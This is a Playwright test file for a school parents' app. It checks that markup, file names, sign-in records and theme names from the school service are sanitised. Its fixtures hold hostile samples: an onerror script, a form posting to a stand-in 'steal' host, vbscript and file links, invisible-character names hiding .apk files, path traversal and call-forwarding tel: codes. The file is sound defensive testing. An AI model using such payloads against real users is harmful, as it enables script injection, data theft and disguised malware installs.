/*
 * Runs the app in a browser against a scripted school service and checks what the app makes of
 * untrusted answers: markup, file names, file contents, sign-in records and theme names, and also
 * answers that fail to come. A test first sets what the service or a route will answer, then opens
 * the app, goes to a screen and acts as a parent would. The outcome is read from the page, from
 * the requests the service received, from the store or from the files kept. HOSTILE_HOMEWORK feeds
 * the tests that go through the homework detail, HOSTILE_PICTURES the route behind the download
 * tests. Scripts come before the app opens, because the start and the sign-in already send
 * requests.
 */
import { readFileSync } from 'node:fs';

import type { Page } from '@playwright/test';

import { LIVE_UPDATES_NEEDED, PICTURE_NOT_SAVED } from '../src/core/own-texts';
import {
  CAMERA_SECRETS,
  GPS_LATITUDE_BYTES,
  holds,
  withCameraMetadata,
} from '../src/core/testing/picture-fixtures';
import {
  PARENT,
  chooseFirstPupil,
  clearToasts,
  keptFiles,
  openApp,
  openScreen,
  received,
  storedValue,
  toast,
} from './app';
import { SERVICE_ORIGIN, expect, test } from './fixtures';

/** Hosts a hostile page or link might send the app to; they answer with a plain page. */
const OUTSIDE = 'https://outside.test';

/** A homework whose description carries what a hostile school service might send. */
const HOSTILE_HOMEWORK = {
  id: 777,
  title: 'Read the story',
  created_at: '2024-06-12 09:20:00',
  submission_date: '2999-12-31',
  youtube_video_link: '',
  attachment_link: '',
  student_reply: '',
  reply_attachment: [],
  review: '',
  rating: 0,
  description:
    `<p>Read <a href="${OUTSIDE}/story" target="_top" id="story">the story</a>.</p>` +
    '<p><a href="#/change-password" class="screen">change your password</a></p>' +
    `<p><a class="ion-page" style="position:fixed;inset:0;z-index:99999" href="${OUTSIDE}/cover">.</a></p>` +
    '<p><a href="intent://scan/#Intent;scheme=zxing;end" class="intent">scan</a> ' +
    '<a href="file:///data/data/school.tinkerfields.parents/" class="file">files</a> ' +
    '<a href="content://media/external/1" class="content">media</a> ' +
    '<a href="data:text/html,&lt;b&gt;x&lt;/b&gt;" class="data">data</a> ' +
    '<a href="sms:+911234567890" class="sms">sms</a> ' +
    '<a href="vbscript:msgbox(1)" class="vb">vb</a></p>' +
    `<form action="${OUTSIDE}/steal"><input name="p"><button>Send</button></form>` +
    '<img src="x" onerror="window.ran = true">',
};

/**
 * Returns once the home is visible, so a caller can open another screen right away. Anything the
 * start or the sign-in should meet, such as a scripted answer, a listener or a fake clock, has to
 * be in place before this call.
 */
async function signedIn(page: Page): Promise<void> {
  await openApp(page);
  await chooseFirstPupil(page);
  await expect(page.locator('app-home')).toBeVisible();
}

/** Opens the homework detail of the hostile record, from the homework list. */
async function hostileDetail(
  page: Page,
  service: Parameters<Parameters<typeof test>[2]>[0]['service'],
  homework: typeof HOSTILE_HOMEWORK = HOSTILE_HOMEWORK,
) {
  // Scripted before the sign-in and without a limit on its uses, so this one record is the answer
  // however often the app asks for homework.
  service.script('GET', 'homework', {
    body: { status_code: 200, data: [homework] },
    times: Infinity,
  });
  await signedIn(page);
  await openScreen(page, 'diary-list');
  // The record is found by its title, here and in the detail, so a homework passed in must keep
  // the title "Read the story" or the helper times out.
  await page.locator('app-diary-list button.homework', { hasText: 'Read the story' }).click();
  const detail = page.locator('app-homework-detail');
  // Waiting for the title means the caller gets a detail that already shows the record, not an
  // empty screen.
  await expect(detail.locator('.title')).toHaveText('Read the story');
  return detail;
}

test.describe('server markup', () => {
  test('keeps no class, target, form or address but web ones, and nothing covers "Reply"', async ({
    page,
    service,
    problems,
  }) => {
    const detail = await hostileDetail(page, service);
    const body = detail.locator('.description');
    // Nine links go in and nine stay: the story, the password screen, the covering one and the six
    // with other schemes. The count is awaited first because evaluateAll reads whatever is there
    // at that moment without waiting.
    await expect(body.locator('a')).toHaveCount(9);
    // All attribute names of a link are sorted and joined into one string, so a single leftover
    // such as class, style or target fails the comparison. The story link, sent with href, target
    // and id, must read "data-rich-link href".
    const anchors = await body
      .locator('a')
      .evaluateAll((links) => links.map((a) => [a.textContent, a.getAttributeNames().sort().join(' ')]));
    // The two links to web addresses keep an href. The in-app address and the six other schemes
    // keep their text but lose it, and the "." link loses the style that would have stretched it
    // over the screen.
    expect(anchors).toEqual([
      ['the story', 'data-rich-link href'],
      ['change your password', 'data-rich-link'],
      ['.', 'data-rich-link href'],
      ...['scan', 'files', 'media', 'data', 'sms', 'vb'].map((name) => [name, 'data-rich-link']),
    ]);
    await expect(body.locator('form, input, button, [onerror]')).toHaveCount(0);
    // "Reply" is what a tap at its middle reaches.
    const reply = detail.locator('button.reply');
    await expect(reply).toBeVisible();
    // The button has to be inside the viewport before it is probed, since elementFromPoint gives
    // null for a point outside it.
    await reply.scrollIntoViewIfNeeded();
    // Polled while the screen's opening animation settles; a layer over it would stay.
    await expect
      .poll(async () => {
        // A button without a box yet gives an empty string, which does not contain "reply", so the
        // poll tries again instead of failing on null.
        const box = await reply.boundingBox();
        if (!box) return '';
        // Both the box and elementFromPoint count from the viewport's corner, so the middle needs
        // no conversion: a box at x 20 with width 100 is probed at x 70. The topmost element there
        // may be an icon or label inside the button, hence the climb to the closest button.
        return page.evaluate(
          ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.className ?? '',
          [box.x + box.width / 2, box.y + box.height / 2],
        );
      })
      .toContain('reply');
    await reply.click();
    await expect(page.locator('app-homework-reply')).toBeVisible();
    // The image's error handler would have set this flag, so undefined shows that the handler did
    // not run.
    expect(await page.evaluate(() => (window as { ran?: boolean }).ran)).toBeUndefined();
    expect(problems.errors).toEqual([]);
  });

  test('a web link opens outside the app; a screen address or another scheme opens nothing', async ({
    page,
    service,
  }) => {
    // Set on the context and not on the page, because a page's own routes do not cover the first
    // request of a window it opens.
    await page
      .context()
      .route(`${OUTSIDE}/**`, (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
      );
    const detail = await hostileDetail(page, service);
    // The address is noted only after the detail's own address has arrived; taken earlier, it
    // would differ at the end although no link had moved the app.
    await expect(page).toHaveURL(/#\/homework-detail$/);
    const address = page.url();
    const popups: string[] = [];
    // Listening starts before the first tap, so the story's window is recorded too and the final
    // list must hold exactly that one entry.
    page.context().on('page', (popup) => popups.push(popup.url()));

    // The wait is started before the tap and awaited after it; the other way round, a window that
    // opens quickly would be missed.
    const outside = page.context().waitForEvent('page');
    await detail.locator('.description a', { hasText: 'the story' }).click();
    expect((await outside).url()).toBe(`${OUTSIDE}/story`);
    // These taps are made one after another with no wait for an effect, as each should have none.
    // Their outcome is judged together below.
    for (const name of ['change your password', 'scan', 'files', 'media', 'data', 'sms', 'vb']) {
      await detail.locator('.description a', { hasText: name }).click();
    }
    // A window that does not open gives no event to wait for, so a short real pause leaves a late
    // one time to show up in the list.
    await page.waitForTimeout(300);
    expect(popups).toEqual([`${OUTSIDE}/story`]);
    // The app stayed where it was, on the same screen.
    expect(page.url()).toBe(address);
    await expect(detail).toBeVisible();
    // The address alone would not reveal a screen pushed without changing it, so the password
    // screen is looked for as an element too.
    await expect(page.locator('app-change-password')).toHaveCount(0);
  });
});

test.describe('outside scripts', () => {
  test('a start, a sign-in and the home ask nothing of the map or payment hosts', async ({ page }) => {
    const addresses: string[] = [];
    // Attached before the app is opened, so the requests of the page load itself are in the list
    // as well.
    page.on('request', (request) => addresses.push(request.url()));
    await signedIn(page);
    // Lets requests that follow the home's appearance finish before the list is examined.
    await page.waitForLoadState('networkidle');
    expect(addresses.filter((url) => /\/stub\/|maps\.googleapis|gstatic|razorpay/.test(url))).toEqual([]);
    // Counts script elements that are not modules. A loader that adds a classic script tag for a
    // map or a checkout would raise this above 0 even if its address escaped the pattern above.
    expect(
      await page.evaluate(() => [...document.scripts].filter((script) => script.type !== 'module').length),
    ).toBe(0);
  });
});

test.describe('requests that never answer', () => {
  test('a hung sign-in gives up after 30 s and the screen is usable again', async ({ page, service }) => {
    // Installed before the app loads, so the timers the app sets are under the test's control and
    // 30 s need not be waited out.
    await page.clock.install();
    // The answer is held back for 120 s, four times the limit under test, so what ends the waiting
    // is the app and not a late answer.
    service.script('POST', 'parentlogin', { delayMs: 120_000, body: { status_code: 200, data: [] } });
    await openApp(page);
    await page.getByText('Login', { exact: true }).click();
    await page.locator('app-login input.native-input').first().fill(PARENT.email);
    await page.locator('app-login input[type=password]').fill(PARENT.password);
    await page.locator('ion-button.login').click();
    const overlay = page.locator('ion-loading');
    await expect(overlay).toBeVisible();
    // Time is moved only after the request has reached the service, otherwise the 30 s might be
    // counted from before the request was made.
    await expect.poll(() => received(service, 'parentlogin', 'POST').length).toBe(1);
    // The limit is closed in from both sides: after 29 s the overlay must still be there, and
    // after another 1.5 s, at 30.5 s, it must be gone.
    await page.clock.runFor(29_000);
    await expect(overlay).toBeVisible();
    await page.clock.runFor(1_500);
    await expect(overlay).toHaveCount(0);
    // No answer says nothing about the credentials: only that the school cannot be reached.
    await expect(toast(page, 'Unable to reach the school. Please check your connection.')).toBeVisible();
    expect(await toast(page, 'Invalid User Credendial.').count()).toBe(0);
    await expect(page.locator('ion-button.login')).toBeVisible();
  });
});

test.describe('pictures', () => {
  test('a camera picture with its place and device is uploaded without them, still a picture', async ({
    page,
    service,
  }) => {
    await signedIn(page);
    // A real JPEG, as this browser encodes one, then given a camera's metadata.
    const encoded = await page.evaluate(() => {
      // The sides differ, 24 wide and 16 high, so that a quarter turn can be told from the size
      // when the upload is measured at the end.
      const canvas = document.createElement('canvas');
      canvas.width = 24;
      canvas.height = 16;
      const context = canvas.getContext('2d')!;
      context.fillStyle = '#36c';
      context.fillRect(0, 0, 24, 16);
      return canvas.toDataURL('image/jpeg', 0.9);
    });
    // A data URL has its base64 part after the comma. That part is decoded to bytes here because
    // the metadata is inserted into the JPEG's bytes, not into its text form.
    const picture = Buffer.from(
      withCameraMetadata(new Uint8Array(Buffer.from(encoded.split(',')[1], 'base64'))),
    );
    // Proves that the place is in the picture before it is sent; without this, finding none in the
    // upload would mean nothing.
    expect(holds(picture, GPS_LATITUDE_BYTES)).toBe(true);

    await openScreen(page, 'diary-list');
    await page.locator('app-diary-list button.homework', { hasText: 'Colour the fruits' }).click();
    await page.locator('app-homework-detail button.reply').click();
    const reply = page.locator('app-homework-reply');
    // The promise for the file chooser has to exist before the camera button is tapped, as the
    // event fires during the tap.
    const chooser = page.waitForEvent('filechooser');
    await reply.locator('button.camera').click();
    await (await chooser).setFiles({ name: 'garden.jpg', mimeType: 'image/jpeg', buffer: picture });
    await expect(reply.locator('.thumbnail')).toHaveCount(1);
    await reply.locator('button.send').click();
    await expect(toast(page, 'Reply sent successfully')).toBeVisible();

    // With no upload, or no field in it, the value falls back to an empty string, and the check of
    // its beginning fails with a readable message instead of a type error.
    const [upload] = received(service, 'uploadbase64', 'POST');
    const sent = (upload?.body as { name: string; value?: string }[])[0]?.value ?? '';
    expect(sent.startsWith('data:image/jpeg;base64,')).toBe(true);
    // The search is made in decoded bytes, since base64 regroups bits and the same bytes would
    // look different in the text.
    const bytes = new Uint8Array(Buffer.from(sent.slice(sent.indexOf(',') + 1), 'base64'));
    expect(holds(bytes, GPS_LATITUDE_BYTES)).toBe(false);
    for (const secret of CAMERA_SECRETS) expect(holds(bytes, secret)).toBe(false);
    // Decoding rejects when the bytes are no valid image, which fails the test, so this also shows
    // that taking the metadata out left the file whole. The natural size takes the orientation
    // into account: 24 by 16 stored with a quarter turn reads as 16 by 24.
    const size = await page.evaluate(async (address) => {
      const image = new Image();
      image.src = address;
      await image.decode();
      return [image.naturalWidth, image.naturalHeight];
    }, sent);
    // Orientation 6 (a quarter turn) is kept: the picture still shows upright.
    expect(size).toEqual([16, 24]);
  });
});

test.describe('attachments', () => {
  test('a file of a type the app does not know is saved, never opened as a page of the app', async ({
    page,
    service,
  }) => {
    const notes = `${SERVICE_ORIGIN}/files/notes.html`;
    // The browser gets this page for the attachment's address. If the app opened it in a window,
    // the form and the script would be live under the service's own origin.
    await page.route(notes, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        body: `<form action="${OUTSIDE}/steal" method="post"><input name="x"></form><script>alert(1)</script>`,
      }),
    );
    // The shared record is reused with a harmless description and an existing reply, because the
    // attachment under test hangs on the submitted reply.
    service.script('GET', 'homework', {
      body: {
        status_code: 200,
        data: [
          {
            ...HOSTILE_HOMEWORK,
            description: '<p>Done</p>',
            student_reply: 'Here are my notes',
            reply_attachment: [{ attachment: notes, homework_id: 777 }],
          },
        ],
      },
      times: Infinity,
    });
    await signedIn(page);
    await openScreen(page, 'diary-list');
    await page.locator('app-diary-list button.homework', { hasText: 'Read the story' }).click();
    const detail = page.locator('app-homework-detail');
    // The first tap is on the file's own button; the "View" button is awaited before the second
    // tap, as it is a separate element that follows.
    await detail.locator('.submitted button.file', { hasText: 'notes.html' }).click();
    const view = detail.locator('.submitted button.view', { hasText: 'View notes.html' });
    await expect(view).toBeVisible();
    const popups: string[] = [];
    page.context().on('page', (popup) => popups.push(popup.url()));
    // Both outcomes are watched from before the tap: the download that should come, and a window
    // that should not.
    const download = page.waitForEvent('download');
    await view.click();
    // The saved name keeps the stem and the ending, with ten lower-case letters or digits between
    // them, for example "notes-0a1b2c3d4e.html".
    expect((await download).suggestedFilename()).toMatch(/^notes-[0-9a-z]{10}\.html$/);
    await page.waitForTimeout(300);
    expect(popups).toEqual([]);
  });

  test('the one-time code field asks the keyboard for a code, on a numeric keypad', async ({ page }) => {
    await openApp(page);
    await page.getByText('Login', { exact: true }).click();
    await page.locator('ion-button.otp').click();
    await page.locator('app-login-otp input').first().fill(PARENT.phone);
    await page.locator('app-login-otp ion-button').filter({ hasText: 'Submit' }).click();
    // The attributes are read from the native input inside ion-input, because that is the element
    // the browser and the keyboard look at. A value left on the host element alone would have no
    // effect.
    const field = page.locator('app-login-otp ion-input.otp input');
    await expect(field).toBeVisible();
    await expect(field).toHaveAttribute('autocomplete', 'one-time-code');
    await expect(field).toHaveAttribute('inputmode', 'numeric');
  });
});

/** Waits for the message that the picture was not kept, then clears the messages away. */
async function toldNotSaved(page: Page): Promise<void> {
  // The order matters to callers that loop. The message is seen first, then the loading overlay
  // must be gone so that it cannot catch the next tap, and then the messages are cleared so that
  // the next round cannot mistake an old one for its own.
  await expect(toast(page, PICTURE_NOT_SAVED)).toBeVisible();
  await expect(page.locator('ion-loading')).toHaveCount(0);
  await clearToasts(page);
}

/**
 * The closing slash is needed: the route below cuts this prefix off by its length to get the bare
 * file name.
 */
const HOSTILE_FILES = `${SERVICE_ORIGIN}/files/hostile/`;
/**
 * Both paths are relative to the working directory, so the tests have to be started from the
 * folder that holds "tools". Two different pictures are needed to show what happens when they
 * share one name.
 */
const PNG_BYTES = readFileSync('tools/school-service/files/school.png');
const OTHER_PNG_BYTES = readFileSync('tools/school-service/files/pupil.png');

/**
 * Picture addresses a hostile service might send for the shared Download/ folder, with what
 * each answers: pages and apps under picture names, names that read as pictures but end
 * otherwise, names whose invisible characters hide their real end.
 */
const HOSTILE_PICTURES: readonly { name: string; type: string; body: string | Buffer }[] = [
  { name: 'index.html', type: 'text/html', body: '<script>alert(1)</script>' },
  { name: `pic.png${'\u2800'.repeat(10)}.apk`, type: 'image/png', body: 'PK\x03\x04' },
  { name: 'pic.png%E2%A0%80%E2%A0%80.apk', type: 'image/png', body: 'PK\x03\x04' },
  { name: 'photo\u200f\u200egnp.apk', type: 'image/png', body: PNG_BYTES },
  { name: 'class\u061cphoto.png', type: 'image/png', body: PNG_BYTES },
  { name: 'pic\u3164.png', type: 'image/png', body: PNG_BYTES },
  { name: 'pic\u200b.png', type: 'image/png', body: PNG_BYTES },
  { name: 'sports.png', type: 'image/png', body: '<!doctype html><form action="https://outside.test">' },
  { name: 'stage.jpg', type: 'image/jpeg', body: PNG_BYTES },
  { name: 'wave.gif', type: 'image/gif', body: 'PK\x03\x04classes.dex' },
  { name: 'drawing.svg', type: 'image/svg+xml', body: '<svg onload="alert(1)"/>' },
  { name: '..%2F..%2Fescape.png', type: 'image/png', body: PNG_BYTES },
];

test.describe("the phone's shared Download folder", () => {
  test.beforeEach(async ({ page }) => {
    await page.route(`${HOSTILE_FILES}**`, (route) => {
      // Names in the table are written both raw and percent-encoded, and the browser encodes what
      // it requests, so both sides are decoded before they are compared. "..%2F..%2Fescape.png" is
      // thus matched as "../../escape.png".
      const name = decodeURIComponent(route.request().url().slice(HOSTILE_FILES.length));
      const file = HOSTILE_PICTURES.find((entry) => decodeURIComponent(entry.name) === name);
      // Same file name as the service's own "school.png" but other contents, which lets the test
      // see two pictures compete for one name.
      if (name === 'other/school.png') {
        return route.fulfill({ status: 200, contentType: 'image/png', body: OTHER_PNG_BYTES });
      }
      // The name compared here is everything after the folder, so it includes the query.
      if (name === 'pic.png?name=game.apk') {
        return route.fulfill({ status: 200, contentType: 'image/png', body: PNG_BYTES });
      }
      // An address outside the table answers 404. A mistyped name would therefore also end in "not
      // saved", for the wrong reason.
      return file
        ? route.fulfill({ status: 200, contentType: file.type, body: file.body })
        : route.fulfill({ status: 404, body: '' });
    });
  });

  test('a gallery picture that is no picture of its name is not kept, and the parent is told', async ({
    page,
    service,
    problems,
  }) => {
    // Sixteen downloads, each told and cleared away.
    test.slow();
    // The refused pictures come first, so a tile's index equals its index in HOSTILE_PICTURES, and
    // the three good ones follow at 12, 13 and 14.
    service.script('GET', 'albumsimages', {
      body: {
        status_code: 200,
        data: [
          ...HOSTILE_PICTURES.map((file) => ({ image_url: HOSTILE_FILES + file.name })),
          { image_url: `${SERVICE_ORIGIN}/files/school.png` },
          { image_url: `${HOSTILE_FILES}other/school.png` },
          // The query is no part of the name: this is a picture called "pic.png".
          { image_url: `${HOSTILE_FILES}pic.png?name=game.apk` },
        ],
      },
      times: Infinity,
    });
    await openApp(page);
    await page.locator('app-before-login .tile').filter({ hasText: 'Gallery' }).click();
    await page.locator('app-gallery .album').first().click();
    const album = page.locator('app-gallery-album');
    const tiles = album.locator('.tile');
    // All 15 tiles must be there before they are addressed by position.
    await expect(tiles).toHaveCount(HOSTILE_PICTURES.length + 3);

    for (let index = 0; index < HOSTILE_PICTURES.length; index++) {
      await tiles.nth(index).locator('button.download').click();
      await toldNotSaved(page);
    }
    // Checked before any good picture is saved, so an empty list covers all twelve refusals at
    // once.
    expect(await keptFiles(page)).toEqual([]);

    // A real picture keeps its plain name; another picture of that name comes beside it.
    const real = HOSTILE_PICTURES.length;
    // The order is 12, 13, 12, 14: "school.png", the other picture of that name, the first one
    // again, then "pic.png". Four downloads are reported as successful but three files are
    // expected, since repeating the first must not add another copy.
    for (const index of [real, real + 1, real, real + 2]) {
      await tiles.nth(index).locator('button.download').click();
      await expect(toast(page, 'Image downloaded successfully in Download folder')).toBeVisible();
      await expect(page.locator('ion-loading')).toHaveCount(0);
      await clearToasts(page);
    }
    expect(await keptFiles(page)).toEqual([
      'Download/pic.png',
      'Download/school (2).png',
      'Download/school.png',
    ]);
    expect(problems.errors).toEqual([]);
  });

  test('a QR picture that is no picture of its name is not kept, and the parent is told', async ({
    page,
    service,
  }) => {
    // Each of these names is also in HOSTILE_PICTURES, which gives it its type and contents. A
    // name added here alone would be answered with 404 and would test nothing about names.
    const codes = [
      'index.html',
      `pic.png${'\u2800'.repeat(10)}.apk`,
      'photo\u200f\u200egnp.apk',
      'sports.png',
    ];
    // All codes are put under "other" and the remaining groups are left empty, so the number of
    // tiles equals the number of codes and the index fits both. Encoding carries the invisible
    // characters through the address.
    service.script('GET', 'getqrdetails', {
      body: {
        status_code: 200,
        data: {
          other: codes.map((name) => ({ type: 'UPI', qr_img: HOSTILE_FILES + encodeURIComponent(name) })),
          bank: [],
          link: [],
        },
      },
      times: Infinity,
    });
    await signedIn(page);
    for (let index = 0; index < codes.length; index++) {
      // The list is opened afresh in each round, because the round before ended on the home.
      await openScreen(page, 'qr-code');
      const tiles = page.locator('app-qr-code .qr-tile');
      await expect(tiles).toHaveCount(codes.length);
      await tiles.nth(index).click();
      const detail = page.locator('app-qr-code-detail');
      await detail.locator('.download-qr').click();
      await toldNotSaved(page);
      await openScreen(page, 'home');
      // The old detail has to be gone before the next is opened; with two in the page, the locator
      // for the download button could match both.
      await expect(detail).toHaveCount(0);
    }
    expect(await keptFiles(page)).toEqual([]);
  });
});

test.describe('stored records', () => {
  test('a sign-in answer keeps none of its secret fields in the store, and every field the app reads', async ({
    page,
    service,
  }) => {
    // Only the field names matter to the check below; the values just have to be present in the
    // sign-in answer.
    const secrets = {
      pass: 'tinker123',
      pwd: 'tinker123',
      passcode: '4321',
      mpin: '2580',
      api_key: 'ak-1',
      private_key: 'pk-1',
      secret_key: 'sk-1',
      access_key: 'xk-1',
      session_id: 's-1',
      session_token: 'st-1',
      auth: 'Basic cGFyZW50',
      authorization: 'Bearer t-1',
    };
    // These names sit close to secret ones: "payment_key" beside "secret_key", "session" beside
    // "session_id". A rule that dropped whatever ends in "_key" or starts with "session" would
    // fail here.
    const read = { header_key: 'tinkerfields', payment_key: 'rzp_test_1', session: '2024-25' };
    const data = service.data as { parents: Record<string, unknown>[]; students: Record<string, unknown>[] };
    // The service's records are changed in place and before the app opens, so the sign-in answer
    // already carries both groups of fields. Each pupil gets them, not just the one that is
    // chosen.
    Object.assign(data.parents[0], secrets, read);
    for (const pupil of data.students) Object.assign(pupil, secrets, read);
    await openApp(page);
    await chooseFirstPupil(page);

    const parent = (await storedValue(page, 'parentData')) as Record<string, unknown> & {
      studentinfos: Record<string, unknown>[];
    };
    const pupil = (await storedValue(page, 'userData')) as Record<string, unknown>;
    // Three places are checked: the parent, a pupil nested inside the parent, and the chosen pupil
    // stored by itself. Cleaning the top level alone would leave the fields in the nested one.
    for (const record of [parent, parent.studentinfos[0], pupil]) {
      // Comparing a list of names with an empty one, and not just a count, makes a failure say
      // which fields got through.
      expect(Object.keys(record).filter((name) => name in secrets)).toEqual([]);
      expect(record).toMatchObject(read);
    }
    // Ordinary fields must survive as well, so storing nearly empty records would not pass.
    expect(parent['email_id']).toBe(PARENT.email);
    expect(pupil['first_name']).toBe('Aarav');
  });
});

test.describe('the theme from the service', () => {
  test('a class of the framework as the theme gives the blue theme, and is not stored', async ({
    page,
    service,
  }) => {
    service.script('GET', 'themecolor', {
      body: { status_code: 200, data: { theme_color: 'ion-hide' } },
      times: Infinity,
    });
    await openApp(page);
    // Blue could also be what shows before any answer, so the test first makes sure that the
    // service has been asked.
    await expect.poll(() => received(service, 'themecolor', 'GET').length).toBeGreaterThan(0);
    const nav = page.locator('ion-nav#main');
    await expect.poll(() => page.evaluate(() => localStorage.getItem('theme_color'))).toBe('blue-theme');
    // The pattern asks for "blue-theme" as a whole class name; a longer name that merely contains
    // it would not match.
    await expect(nav).toHaveClass(/(^| )blue-theme( |$)/);
    await expect(nav).not.toHaveClass(/ion-hide/);
    // "ion-hide" takes an element out of display, so on the root navigator it would blank the
    // whole app. The visible login text shows that this did not happen.
    await expect(page.getByText('Login', { exact: true })).toBeVisible();
  });

  test('a stored name that is no theme gives the blue theme from the start', async ({ page, service }) => {
    // An init script runs before the page's own scripts, so the stored name is already there at
    // the app's first read.
    await page.addInitScript(() => localStorage.setItem('theme_color', 'ion-hide ion-page-invisible'));
    // The service's theme is held back for 60 s, so the class seen below comes from how the stored
    // name is handled and not from an answer.
    service.script('GET', 'themecolor', { delayMs: 60_000, body: { status_code: 200, data: {} } });
    await openApp(page);
    await expect(page.getByText('Login', { exact: true })).toBeVisible();
    await expect(page.locator('ion-nav#main')).toHaveClass(/(^| )blue-theme( |$)/);
    await expect(page.locator('ion-nav#main')).not.toHaveClass(/ion-hide|ion-page-invisible/);
  });
});

test.describe('telephone links in server markup', () => {
  test('a call-forwarding code keeps its text but no link; a plain number still dials', async ({
    page,
    service,
  }) => {
    // "%23" stands for "#", so the first two links hold "*21*0000#" and "*#06#" once decoded. The
    // third has digits, a plus, spaces and a hyphen, which must not be enough to lose the link.
    const detail = await hostileDetail(page, service, {
      ...HOSTILE_HOMEWORK,
      description:
        '<p><a href="tel:*21*0000%23" id="forward">Call the office</a> or ' +
        '<a href="tel:*%2306%23">see the number</a> or <a href="tel:+91 79 4000-1234">dial us</a></p>',
    });
    const links = detail.locator('.description a');
    await expect(links).toHaveText(['Call the office', 'see the number', 'dial us']);
    // The attribute is read as written: null means that it is missing, while the href property
    // would give an empty string or a rewritten address.
    expect(await links.evaluateAll((anchors) => anchors.map((a) => a.getAttribute('href')))).toEqual([
      null,
      null,
      'tel:+91 79 4000-1234',
    ]);
    await expect(page).toHaveURL(/#\/homework-detail$/);
    const opened: string[] = [];
    page.context().on('page', (popup) => opened.push(popup.url()));
    // Noted after the detail's address has settled and before the taps, so any move they cause
    // shows as a difference.
    const address = page.url();
    await links.nth(0).click();
    await links.nth(1).click();
    await page.waitForTimeout(300);
    expect(opened).toEqual([]);
    expect(page.url()).toBe(address);
  });
});

test.describe('the live bus map where live updates are blocked', () => {
  test('says after 15 s without an answer that it needs live updates, and draws the bus once one comes', async ({
    page,
  }) => {
    // As the 15 s are counted by a timer in the page, the fake clock has to be there before the
    // app loads.
    await page.clock.install();
    await signedIn(page);
    // The emulator appears once the bus map's database has been made, which may be after the home
    // shows, so it is waited for before use.
    await page.waitForFunction(() => 'databaseEmulator' in window);
    // The path is held before the screen opens. Done afterwards, the listener could already have
    // had an answer and the message would have no reason to come.
    await page.evaluate(() => window.databaseEmulator!.hold('geolocations/tinkerfields/'));
    await page.evaluate(() => window.appUnderTest.open('BusTrackingPage'));
    const map = page.locator('app-bus-tracking');
    await expect(map).toBeVisible();
    const message = map.locator('.live-updates');
    // The message must be absent at 14 s and present after one more second, which pins the limit
    // to 15 s.
    await page.clock.runFor(14_000);
    await expect(message).toHaveCount(0);
    await page.clock.runFor(1_000);
    await expect(message).toHaveText(LIVE_UPDATES_NEEDED);
    // The notice belongs to the map screen itself and must not come as an alert or a toast.
    await expect(page.locator('ion-alert, ion-toast')).toHaveCount(0);

    // Setting a value ends the hold and tells the waiting listener, so the same open screen has to
    // recover without being opened again.
    await page.evaluate(() =>
      window.databaseEmulator!.set('geolocations/tinkerfields/', {
        a: { bus_id: 5, latitude: 21.17, longitude: 72.83, location_list: [] },
      }),
    );
    await expect(map.locator('.emulated-marker')).toBeVisible();
    await expect(message).toHaveCount(0);
  });
});
